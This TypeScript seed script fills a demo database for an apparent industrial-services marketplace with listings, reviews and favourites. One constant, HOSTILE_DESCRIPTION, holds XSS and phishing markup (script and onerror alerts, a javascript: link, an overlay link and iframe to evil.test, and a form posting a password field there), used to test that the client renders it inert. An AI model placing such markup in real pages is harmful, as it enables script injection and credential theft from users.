// Demo services with their pictures, reviews, likes and favourites; reviews and pictures of some
// requirements too. Every category list runs over more than one page, and prices, times and the
// comprehensive score are spread out of step, so each ordering gives a visibly different order.
import type { Store } from '../store';
import { statement } from './statement';
import type { ServerSettings } from '../../settings';
import { displayTime } from '../../endpoint';
import { SERVICE_STATUS } from '../../../contract/chanpin';
import { seedPhoto } from './photos';

/** Per grid category: its second-level codes (or itself) and title parts to combine. */
const CATALOGUE: { codes: string[]; subjects: string[]; actions: string[]; count: number }[] = [
  {
    codes: ['weixiu_dianji', 'weixiu_bianpinqi', 'weixiu_plc', 'weixiu_yiqi'],
    subjects: ['进口变频器', '中型PLC', '三相异步电机', '伺服驱动器', '温控仪表', '软启动器'],
    actions: ['维修', '快修', '上门维修', '故障检测'],
    count: 14,
  },
  {
    codes: ['gaizao_zidonghua', 'gaizao_jieneng', 'gaizao_shengchanxian'],
    subjects: ['注塑车间', '空压站', '包装线', '水泵房', '锅炉房'],
    actions: ['自动化改造', '节能改造', '升级改造'],
    count: 12,
  },
  {
    codes: ['xianzhi_shebei', 'xianzhi_beijian'],
    subjects: ['数控车床', '伺服电机', '工业机器人', '叉车', '变压器'],
    actions: ['转让', '低价处理', '整机出售'],
    count: 11,
  },
  {
    codes: ['peixun_dianqi', 'peixun_plc'],
    subjects: ['低压电工', 'PLC编程', '变频器调试', '工业网络'],
    actions: ['培训班', '取证培训', '实操课程'],
    count: 11,
  },
  {
    codes: ['jienengfwxm'],
    subjects: ['屋顶光伏', '储能电站', '余热回收', '合同能源管理'],
    actions: ['项目合作', '运维服务', '方案咨询'],
    count: 11,
  },
  {
    codes: ['jishu_zixun', 'jishu_sheji', 'jishu_tiaoshi'],
    subjects: ['配电房', '污水处理站', '流水线', 'DCS系统'],
    actions: ['技术咨询', '方案设计', '安装调试'],
    count: 12,
  },
  {
    codes: ['beijian_dianqi', 'beijian_jixie'],
    subjects: ['框架断路器', '减速机', '轴承', '接触器', '工业交换机'],
    actions: ['现货供应', '批发', '原厂直供'],
    count: 11,
  },
  { codes: ['baoxianbz'], subjects: ['打印机', '复印机', '投影仪'], actions: ['租赁', '维修保养'], count: 4 },
  { codes: ['xinxi_mes', 'xinxi_erp'], subjects: ['MES系统', 'ERP', '设备点检系统'], actions: ['实施', '定制开发'], count: 4 },
];

/** Services the home screen's hot searches find: each title holds its keyword, in that category. */
const HOT_SEARCH_SERVICES: [title: string, code: string][] = [
  ['电气备件销售（断路器、接触器现货）', 'beijian_dianqi'],
  ['轴承减速机备件销售', 'beijian_jixie'],
  ['高压电机维修项目承接', 'weixiu_dianji'],
  ['变频器维修项目年度外包', 'weixiu_bianpinqi'],
  ['空压站节能改造项目总包', 'gaizao_jieneng'],
  ['老旧生产线改造项目评估', 'gaizao_shengchanxian'],
  ['配电系统技术服务（年度维保）', 'jishu_zixun'],
  ['现场安装调试技术服务', 'jishu_tiaoshi'],
  ['中小工厂MES信息化项目实施', 'xinxi_mes'],
  ['ERP信息化项目咨询与落地', 'xinxi_erp'],
  ['低压电工技能培训（取证班）', 'peixun_dianqi'],
  ['PLC编程技能培训周末班', 'peixun_plc'],
  ['工厂闲置资产报备与评估', 'xianzhi_shebei'],
  ['闲置资产报备代办（备件库存盘点）', 'xianzhi_beijian'],
];

/** Titles with characters that must be searched as plain text. */
const SPECIAL_TITLES = ['变频器维修_100%原厂配件', 'PLC "快修" 服务', "Pro's进口泵检修", '电机保养套餐（含轴承&润滑脂）'];

/**
 * The path lists the code itself first, then its ancestors up to the root, with a comma at both
 * ends. It is written out here rather than looked up, so it has to agree with what the region tree
 * yields: nanjing_jiangning plus its stored path ",nanjing,jiangsu,quyu,xitongfz,".
 */
const REGIONS: [code: string, path: string][] = [
  ['nanjing_jiangning', ',nanjing_jiangning,nanjing,jiangsu,quyu,xitongfz,'],
  ['suzhou_yuanqu', ',suzhou_yuanqu,suzhou,jiangsu,quyu,xitongfz,'],
  ['shanghai_pudong', ',shanghai_pudong,shanghai_shi,shanghai,quyu,xitongfz,'],
  ['shenzhen_nanshan', ',shenzhen_nanshan,shenzhen,guangdong,quyu,xitongfz,'],
  ['wuxi_binhu', ',wuxi_binhu,wuxi,jiangsu,quyu,xitongfz,'],
  ['qingdao_huangdao', ',qingdao_huangdao,qingdao,shandong,quyu,xitongfz,'],
];

/**
 * Dealt out in turn to the services. The phone is stored on each service row, independent of the
 * number in the account, so changing one leaves the other as it is.
 */
const PROVIDERS: [id: string, phone: string][] = [
  ['shangjia01', '13800000003'],
  ['dashif01', '025-8888 6666'],
  ['kehu01', '13800000001'],
];

/**
 * Name and picture are copied into every review row, so they have to be kept equal to the demo
 * accounts by hand.
 */
const REVIEWERS: [id: string, name: string, picture: string][] = [
  ['kehu01', '张伟', 'tupian/demo/touxiang-1.svg'],
  ['dashif01', '李建国', 'tupian/demo/touxiang-2.svg'],
  ['shangjia01', '王海涛', 'tupian/demo/touxiang-3.svg'],
];

const REVIEW_TEXTS = [
  '师傅很专业，当天就修好了',
  '价格公道，服务态度好',
  '响应及时，值得推荐',
  '方案讲得很清楚',
  '配件是原厂的，放心',
  '第二次合作了，一如既往地靠谱',
];
/**
 * Seven offers and six tags share no common factor, so a pairing of list positions comes back only
 * after 42 services. Adding or removing an entry changes that rhythm.
 */
const OFFERS = ['', '首单9折', '', '免上门费', '', '', '满5000减300'];
const TAGS = ['', '官方认证', '24小时', '', '质保一年', ''];

/** Service whose description carries active markup; the client must show it inert. */
export const HOSTILE_SERVICE_ID = 'cp0007';
const HOSTILE_DESCRIPTION =
  '<p>进口设备维修，<b>支持上门</b>。</p><script>alert("xss")</script>' +
  '<img src="tupian/demo/chanpin-1.svg" onerror="alert(\'xss\')">' +
  '<a href="javascript:alert(\'xss\')">查看资质</a>' +
  '<a href="http://evil.test/" style="position:fixed;inset:0;z-index:9999">领奖</a>' +
  '<div class="van-overlay" id="app">盖住</div><style>body{display:none}</style>' +
  '<form action="http://evil.test/"><input name="mima"></form><iframe src="http://evil.test/"></iframe>';

/**
 * The index is zero-based and picks both the form and the figures. Indexes 3, 8, 13 and so on give
 * plain text.
 */
function description(title: string, i: number): string {
  // Most descriptions are formatted; a few are plain text.
  if (i % 5 === 3) return `${title}。经验丰富，服务周到，欢迎来电咨询。`;
  // Response time runs from 1 to 3 hours and warranty from 3 to 6 months. Index 7 gives (7 % 3) +
  // 1 = 2 hours and (7 % 4) + 3 = 6 months.
  return (
    `<h3>${title}</h3><p>服务内容：<strong>现场勘察</strong>、故障诊断、维修与调试。</p>` +
    `<ul><li>响应时间：${(i % 3) + 1}小时内</li><li>质保：${(i % 4) + 3}个月</li></ul>` +
    `<p style="color:#e4393c">详情请电话联系。</p>`
  );
}

export async function seedChanpin(db: Store, _settings: ServerSettings, now: number): Promise<void> {
  const ins = statement(
    db,
    `INSERT INTO chanpin (biaohao, biaoti, xiaoshoujg, youhui, biaoqian, tupian, neirong, shouji, quyubh, quyulj,
       daohangbh, daohanglj, zhuangtai, tianjiayhbh, tianjiasj, liulancs)
     VALUES (@biaohao, @biaoti, @xiaoshoujg, @youhui, @biaoqian, @tupian, @neirong, @shouji, @quyubh, @quyulj,
       @daohangbh, @daohanglj, @zhuangtai, @tianjiayhbh, @tianjiasj, @liulancs)`,
  );
  const path = statement(db, 'SELECT lujing FROM fenlei WHERE biaohao = ?');
  const pic = statement(
    db,
    'INSERT INTO xiangce (biaohao, guanlianbbh, biaoming, tupian, biaoti, paixu, tianjiasj) VALUES (?, ?, ?, ?, ?, ?, ?)',
  );
  const review = statement(
    db,
    `INSERT INTO pingjia (biaohao, biaoti, neirong, guanlianbbh, guanlianbmc, guanlianczbm, leixing, tupian, tianjiayhxm, tianjiayhbh, tianjiasj)
     VALUES (?, ?, ?, ?, ?, ?, 'pingjiaxq_pingjialx', ?, ?, ?, ?)`,
  );
  const mark = statement(
    db,
    `INSERT INTO rizhisj (biaohao, rizhisjlx, biaomingmc, guanlianbbh, tianjiayhbh, biaoti, tupian, tianjiasj)
     VALUES (?, ?, ?, ?, ?, ?, ?, ?)`,
  );

  // Posting times spread over the hundred days before the day of seeding (08:00 China time).
  const start = Date.parse(displayTime(now).slice(0, 10) + 'T08:00:00+08:00') - 110 * 86_400_000;
  let n = 0;
  const services: { id: string; title: string; picture: string; at: number }[] = [];
  const add = async (title: string, code: string) => {
    n++;
    const i = n - 1;
    const id = 'cp' + String(n).padStart(4, '0');
    const [quyubh, quyulj] = REGIONS[(i * 5) % REGIONS.length];
    const [provider, phone] = PROVIDERS[i % PROVIDERS.length];
    // Posting times step forward irregularly; prices and taps follow other rhythms.
    const at = start + ((i * 37) % 97) * 86_400_000 + ((i * 11) % 10) * 3_600_000;
    const picture = seedPhoto(i);
    await ins.run({
      biaohao: id,
      biaoti: title,
      xiaoshoujg: i % 9 === 4 ? '0' : String(((i * 61) % 47) * 120 + 80),
      youhui: OFFERS[i % OFFERS.length],
      biaoqian: TAGS[i % TAGS.length],
      tupian: picture,
      neirong: id === HOSTILE_SERVICE_ID ? HOSTILE_DESCRIPTION : description(title, i),
      shouji: phone,
      quyubh,
      quyulj,
      daohangbh: code,
      daohanglj: ',' + code + ((await path.value<string>(code)) ?? ''),
      // Two wait for review and are not listed.
      zhuangtai: i === 5 || i === 40 ? SERVICE_STATUS.underReview : SERVICE_STATUS.approved,
      tianjiayhbh: provider,
      tianjiasj: displayTime(at),
      liulancs: (i * 29) % 113,
    });
    services.push({ id, title, picture, at });
    for (let p = 1; p <= 1 + (i % 3); p++) {
      await pic.run(`${id}_tp${p}`, id, 'chanpin', seedPhoto(i + p), title, p, displayTime(at));
    }
  };
  for (const c of CATALOGUE) {
    for (let k = 0; k < c.count; k++) {
      const i = n;
      const special = i % 20 === 2 ? SPECIAL_TITLES[(i / 20) | 0] : undefined;
      await add(
        special ??
          c.subjects[k % c.subjects.length] +
            c.actions[(k * 7 + i) % c.actions.length] +
            (k >= c.subjects.length ? `（${['华东', '华南', '加急', '包年'][k % 4]}）` : ''),
        c.codes[k % c.codes.length],
      );
    }
  }
  for (const [title, code] of HOT_SEARCH_SERVICES) await add(title, code);

  for (const [i, s] of services.entries()) {
    const count = (i * 7) % 5; // 0..4 reviews, none on every fifth
    for (let r = 0; r < count; r++) {
      const [uid, name, picture] = REVIEWERS[(i + r) % REVIEWERS.length];
      await review.run(
        `${s.id}_pj${r + 1}`,
        '评论产品：' + s.title,
        REVIEW_TEXTS[(i + r) % REVIEW_TEXTS.length],
        s.id,
        'chanpin',
        'chanpin',
        picture,
        name,
        uid,
        displayTime(s.at + (r + 1) * 86_400_000),
      );
    }
    for (const [u, [uid]] of REVIEWERS.entries()) {
      if ((i + u) % 4 === 0)
        await mark.run(`${s.id}_dz_${uid}`, 'dianzancp_rizhisjlx', 'chanpin', s.id, uid, s.title, s.picture, displayTime(s.at + 3_600_000));
      if ((i * 3 + u) % 7 === 0)
        await mark.run(
          `${s.id}_sc_${uid}`,
          'shoucangcp_rizhisjlx',
          'chanpin',
          s.id,
          uid,
          s.title,
          s.picture,
          displayTime(s.at + 7_200_000),
        );
    }
  }

  // Requirements: reviews on a few, and the customer's favourites of requirements and shops.
  const requirements = await statement(db, 'SELECT biaohao, biaoti, tupian, tianjiasj FROM xuqiu ORDER BY rowid_ LIMIT 12').all<
    Record<string, string>
  >();
  for (const [i, q] of requirements.entries()) {
    for (let r = 0; r < i % 3; r++) {
      const [uid, name, picture] = REVIEWERS[(i + r + 1) % REVIEWERS.length];
      await review.run(
        `${q.biaohao}_pj${r + 1}`,
        '评论需求：' + q.biaoti,
        REVIEW_TEXTS[(i + r + 2) % REVIEW_TEXTS.length],
        q.biaohao,
        'xuqiu',
        'xuqiu',
        picture,
        name,
        uid,
        q.tianjiasj,
      );
    }
    if (i % 4 === 1)
      await mark.run(`${q.biaohao}_sc_kehu01`, 'shoucangxq_rizhisjlx', 'xuqiu', q.biaohao, 'kehu01', q.biaoti, q.tupian, q.tianjiasj);
  }
  const shop = await statement(
    db,
    "SELECT biaohao, CASE WHEN qiyemc <> '' THEN qiyemc ELSE xingming END AS biaoti, touxiangtp FROM yonghu WHERE biaohao IN ('shangjia01', 'dashif01') ORDER BY biaohao",
  ).all<Record<string, string>>();
  for (const s of shop)
    await mark.run(
      `${s.biaohao}_scdp_kehu01`,
      'shoucangdp_rizhisjlx',
      'yonghu',
      s.biaohao,
      'kehu01',
      s.biaoti,
      s.touxiangtp,
      displayTime(start + 60 * 86_400_000),
    );
}
